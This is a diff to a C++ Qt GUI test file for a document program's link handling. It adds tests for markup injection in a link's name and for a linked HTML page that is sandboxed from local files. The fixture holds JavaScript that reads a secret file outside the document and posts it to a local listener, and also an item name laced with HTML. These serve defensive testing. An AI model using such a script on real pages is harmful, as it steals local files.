@@ -1,7 +1,10 @@
 // test-needs: xvfb
 // The staged program with a title of the data store: a click on the jump of
 // the first page turns to the third page, and a click on the link there opens
-// a page of another title of the store. Following them changes no row.
+// a page of another title of the store. Following them changes no row. A web
+// link's question shows the item's name as written, markup and all. A page of
+// the document that a link shows in the program's browser reads no file
+// outside the document and sends nothing out.
 
 #include "document/scrivofile.h"
 #include "support/testenv.h"
@@ -12,8 +15,11 @@
 #include <QElapsedTimer>
 #include <QFile>
 #include <QProcess>
+#include <QHostAddress>
 #include <QSqlQuery>
+#include <QTcpServer>
 #include <QThread>
+#include <X11/keysym.h>
 
 using zt::test::TestEnv;
 using zt::xtest::XClient;
@@ -96,6 +102,54 @@ QPoint actionitemsprogramWaitForColour(XClient &x, const QColor &colour)
 bool actionitemsprogramClick(XClient &x, const QPoint &at)
 {
     return x.movePointer(at.x(), at.y()) && x.pressButton(true) && x.pressButton(false);
+}
+
+// A document of one page in the folder whose only item is a link icon (a cyan
+// picture) to the address, with the name.
+void actionitemsprogramLinkDocument(const QString &path, const QString &src, const QString &name)
+{
+    const QString folder = QFileInfo(path).absolutePath();
+    QVERIFY(QDir().mkpath(folder + QStringLiteral("/images")));
+    const QList<int> pages = actionitemsprogramPages(path, 1);
+    QCOMPARE(pages.size(), 1);
+    QImage icon(60, 60, QImage::Format_RGB32);
+    icon.fill(QColor(0, 200, 220));
+    QVERIFY(icon.save(folder + QStringLiteral("/images/odkaz.png")));
+    {
+        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("fixture"));
+        db.setDatabaseName(path);
+        QVERIFY(db.open());
+        actionitemsprogramIcon(db, pages.at(0), QStringLiteral("link"), src, QStringLiteral("images/odkaz.png"), 320, 160);
+        QSqlQuery q(db);
+        q.prepare(QStringLiteral("update items set name = :name"));
+        q.bindValue(QStringLiteral(":name"), name);
+        QVERIFY(q.exec());
+        db.close();
+        db = QSqlDatabase();
+    }
+    QSqlDatabase::removeDatabase(QStringLiteral("fixture"));
+}
+
+// Makes that document, starts the staged program on it and clicks its link;
+// *window is the main window.
+void actionitemsprogramClickLinkOf(QProcess &process, XClient &x, const QString &path, const QString &src,
+                                   const QString &name, unsigned long *window)
+{
+    actionitemsprogramLinkDocument(path, src, name);
+    if (QTest::currentTestFailed())
+        return;
+    zt::xtest::suppressAdminWarning();
+    const QString probe = TestEnv::freshDir(QStringLiteral("probe-") + QFileInfo(path).baseName())
+                          + QStringLiteral("/state.txt");
+    QVERIFY(zt::xtest::startStaged(process, {QStringLiteral("-d"), path}, probe));
+    const QMap<QString, QString> state =
+        zt::xtest::waitForProbe(probe, QStringLiteral("startDone"), QStringLiteral("1"), 60000);
+    QCOMPARE(state.value(QStringLiteral("startDone")), QStringLiteral("1"));
+    *window = x.waitForWindow(QStringLiteral("Quorvane - ") + QFileInfo(path).fileName(), 10000);
+    QVERIFY2(*window, "no window with the document's title");
+    const QPoint linkAt = actionitemsprogramWaitForColour(x, QColor(0, 200, 220));
+    QVERIFY2(!linkAt.isNull(), "the link is not on the screen");
+    QVERIFY(actionitemsprogramClick(x, linkAt));
 }
 
 } // namespace
@@ -205,6 +259,119 @@ private slots:
             db = QSqlDatabase();
         }
         QSqlDatabase::removeDatabase(QStringLiteral("after"));
+    }
+
+    void linkQuestionShowsTheNameAsWritten()
+    {
+        QVERIFY2(QFileInfo(zt::xtest::stagedProgram()).isExecutable(), "no staged zt3");
+        const QString path = TestEnv::freshDir(QStringLiteral("question")) + QStringLiteral("/otazka.zt");
+        // A red picture outside the document and a red heading of the name's own
+        // markup: neither may appear in the question.
+        const QString outside = TestEnv::freshDir(QStringLiteral("outside")) + QStringLiteral("/red.png");
+        QImage red(80, 80, QImage::Format_RGB32);
+        red.fill(QColor(255, 0, 0));
+        QVERIFY(red.save(outside));
+        const QString name = QStringLiteral("<img src=\"%1\"><span style=\"color:rgb(255,0,0); font-size:40pt\">"
+                                            "VELKÝ NADPIS</span>#popis")
+                                 .arg(outside);
+        QProcess process;
+        XClient x;
+        unsigned long window = 0;
+        actionitemsprogramClickLinkOf(process, x, path, QStringLiteral("https://example.test/"), name, &window);
+        if (QTest::currentTestFailed())
+            return;
+        const QString title = QStringLiteral("Spuštění www prohlížeče");
+        const unsigned long question = zt::xtest::waitForDialog(x, title);
+        QVERIFY2(question, "no question before the browser");
+
+        // Once the question shows its text (dark letters), the name's markup
+        // stands there as letters: nothing red.
+        const QRect place(x.windowPosition(question), x.windowSize(question));
+        QVERIFY(!place.isEmpty());
+        QImage shown;
+        QImage before;
+        QElapsedTimer timer;
+        timer.start();
+        do {
+            before = shown;
+            QThread::msleep(200);
+            shown = x.grabScreen().convertToFormat(QImage::Format_RGB32).copy(place);
+        } while ((shown != before || zt::xtest::findColour(shown, QColor(0, 0, 0), 60).isEmpty())
+                 && timer.elapsed() < 10000);
+        QVERIFY2(!zt::xtest::findColour(shown, QColor(0, 0, 0), 60).isEmpty(), "the question shows no text");
+        zt::xtest::saveScreenshot(x, QStringLiteral("linkquestion.png"));
+        QVERIFY2(zt::xtest::findColour(shown, QColor(255, 0, 0), 40).isEmpty(), "the name's markup is shown as markup");
+
+        // No: nothing opens, and the program ends as usual.
+        zt::xtest::Keyboard keys;
+        keys.press(question, XK_Escape);
+        QVERIFY(zt::xtest::waitUntilGone(x, title));
+        QVERIFY(x.findWindows(QStringLiteral("Quorvane Web Browser")).isEmpty());
+        QVERIFY(x.requestClose(window));
+        QVERIFY2(process.waitForFinished(30000), "the program did not end after its window was closed");
+        QCOMPARE(process.exitCode(), 0);
+        const QList<QVariantMap> rows = zt::xtest::readItemRows(path);
+        QCOMPARE(rows.size(), 1);
+        QCOMPARE(rows.at(0).value(QStringLiteral("name")).toString(), name);
+    }
+
+    void linkedPageReadsOnlyItsDocument()
+    {
+        QVERIFY2(QFileInfo(zt::xtest::stagedProgram()).isExecutable(), "no staged zt3");
+        const QString folder = TestEnv::freshDir(QStringLiteral("linkedpage"));
+        QVERIFY(QDir().mkpath(folder + QStringLiteral("/images")));
+        QVERIFY(QDir().mkpath(folder + QStringLiteral("/pages")));
+        const QString path = folder + QStringLiteral("/stranka.zt");
+        const QString secret = TestEnv::freshDir(QStringLiteral("secret")) + QStringLiteral("/secret.txt");
+        for (const auto &file : {qMakePair(folder + QStringLiteral("/images/vlastni.txt"), QByteArray("VLASTNI")),
+                                 qMakePair(secret, QByteArray("TAJNE"))}) {
+            QFile f(file.first);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(file.second) == file.second.size());
+        }
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost));
+        // The page reads what it can, shows it as its title and sends it out.
+        const QByteArray html = "<html><body><script>"
+                                "function rd(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false);"
+                                " r.send(); return r.responseText || 'nic'; } catch (e) { return 'nic'; } }"
+                                "var own = rd('../images/vlastni.txt');"
+                                "var secret = rd('" + QUrl::fromLocalFile(secret).toEncoded() + "');"
+                                "document.title = 'STRANKA ' + own + ' ' + secret;"
+                                "var f = document.createElement('form'); f.method = 'POST';"
+                                "f.action = 'http://127.0.0.1:" + QByteArray::number(listener.serverPort()) + "/';"
+                                "var i = document.createElement('input'); i.name = 's'; i.value = secret;"
+                                "f.appendChild(i); document.body.appendChild(f); f.submit();"
+                                "</script></body></html>";
+        const QString page = folder + QStringLiteral("/pages/stranka.html");
+        {
+            QFile f(page);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(html) == html.size());
+        }
+        QProcess process;
+        XClient x;
+        unsigned long window = 0;
+        actionitemsprogramClickLinkOf(process, x, path, QUrl::fromLocalFile(page).toString(), QStringLiteral("Stránka"),
+                                      &window);
+        if (QTest::currentTestFailed())
+            return;
+        zt::xtest::Keyboard keys;
+        QVERIFY2(zt::xtest::answerDialog(x, keys, QStringLiteral("Spuštění www prohlížeče"), QString()),
+                 "no question before the browser");
+
+        // The browser shows the page: it read its document's file, not the other.
+        const unsigned long browser = x.waitForWindow(QStringLiteral("STRANKA"), 20000);
+        QVERIFY2(browser, "the browser does not show the page");
+        zt::xtest::saveScreenshot(x, QStringLiteral("linkedpage.png"));
+        QCOMPARE(x.windowTitle(browser), QStringLiteral("STRANKA VLASTNI nic"));
+
+        QVERIFY(x.requestClose(browser));
+        QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("STRANKA")));
+        QVERIFY(x.requestClose(window));
+        QVERIFY2(process.waitForFinished(30000), "the program did not end after its window was closed");
+        QCOMPARE(process.exitCode(), 0);
+        // The page's form went nowhere.
+        QVERIFY(!listener.hasPendingConnections());
+        QVERIFY(!listener.waitForNewConnection(0));
     }
 };
 
